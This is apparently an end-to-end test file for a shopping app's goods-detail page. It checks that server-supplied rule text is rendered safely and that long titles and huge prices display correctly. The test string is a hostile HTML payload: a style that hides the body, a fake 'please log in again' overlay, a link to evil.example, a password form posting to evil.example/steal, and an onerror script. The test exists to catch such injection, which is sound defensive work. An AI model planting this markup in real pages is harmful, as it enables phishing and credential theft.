import { describe, expect, it } from 'vitest';
import { seedBoxes, seedRules } from '../server/box_seed';
import { openApp, setStandinState, setupAppHarness } from './helpers';
import { acceptConsent, android, pushRouteByName, restartWith, seedUser, shot, waitForTabBar } from './steps';

setupAppHarness();

const boxRoute = '/page/home/goods_detail_page';
/**
 * The pieces try different effects: hiding the body, covering the page, leading away, collecting
 * input, running a script when a picture fails. The checks below look for their traces.
 */
const hostileRule =
  '<style>body { display: none !important }</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff">请重新登录</div>' +
  '<p style="color:#e33"><b>购买须知</b> <a href="https://evil.example/">点此领取</a></p>' +
  '<form action="https://evil.example/steal"><input type="password" placeholder="密码"></form>' +
  '<img src="x" onerror="window.__ruleRan = true">';
const longTitle = '超长标题'.repeat(20);

describe('server text on the box page', () => {
  it('draws a hostile rule as text, a long goods title in two lines above its price and a huge price in digits', async () => {
    const boxes = seedBoxes().map((b) =>
      b.id !== '1'
        ? b
        : { ...b, goods: b.goods.map((g, i) => (i === 0 ? { ...g, title: longTitle, price: 1e21 } : g)) },
    );
    await setStandinState({
      slices: {
        popups: { byPosition: {} },
        boxDetail: { boxes, rules: { ...seedRules(), 'vuvavovo.json': hostileRule } },
      },
    });
    const app = await openApp(android);
    await acceptConsent(app);
    await restartWith(app, { login: seedUser, prefs: { mirel_vob_hasGuideAlert: true } });
    await waitForTabBar(app.page);
    await pushRouteByName(app.page, boxRoute, '1');
    const box = app.page.locator(`[data-testid="route-${boxRoute}"]`).last();
    await box.locator('[data-testid="goods-detail"][data-state="loaded"]').waitFor();

    const title = box.getByTestId('top-goods-title');
    expect(await title.textContent()).toBe(longTitle);
    const price = title.locator('xpath=following-sibling::div[1]');
    // `String(1e21)` and `toFixed` both give `1e+21`, so the page needs another way to write out
    // the 22 digits.
    expect(await price.textContent()).toContain('1000000000000000000000');
    const [t, p] = [await title.boundingBox(), await price.boundingBox()];
    // `boundingBox` gives null for an element that is not drawn; the expression is then null and
    // fails `toBe(true)`.
    expect(t && p && t.y + t.height <= p.y).toBe(true);
    expect(t && t.height < 40).toBe(true);

    const rule = box.getByTestId('rule-text');
    await expect.poll(() => rule.textContent()).toContain('请重新登录');
    expect(await rule.locator('style, form, input, a, [href], [onerror]').count()).toBe(0);
    expect(await app.page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
    expect(
      await rule
        .locator('div')
        .first()
        .evaluate((el) => getComputedStyle(el).position),
    ).not.toBe('fixed');
    // Colour is styling that has to survive: `#e33` is ee, 33, 33 in hex, thus 238, 51, 51.
    expect(await rule.locator('p').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(238, 51, 51)');
    await box.getByTestId('goods-detail-body').evaluate((el) => el.scrollTo(0, el.scrollHeight / 2));
    await rule.getByText('点此领取').click();
    expect(app.page.url()).not.toContain('evil.example');
    // `Reflect.get` reads a global that TypeScript has no declaration for; undefined means the
    // picture's handler has not run.
    expect(await app.page.evaluate(() => Reflect.get(window, '__ruleRan'))).toBeUndefined();
    await shot(app, 'box-detail-hostile-rule', '[data-testid="top-bullets"]');
    await box.getByTestId('goods-detail-body').evaluate((el) => el.scrollTo(0, 0));
    await shot(app, 'box-detail-long-title', '[data-testid="top-bullets"]');
  });
});
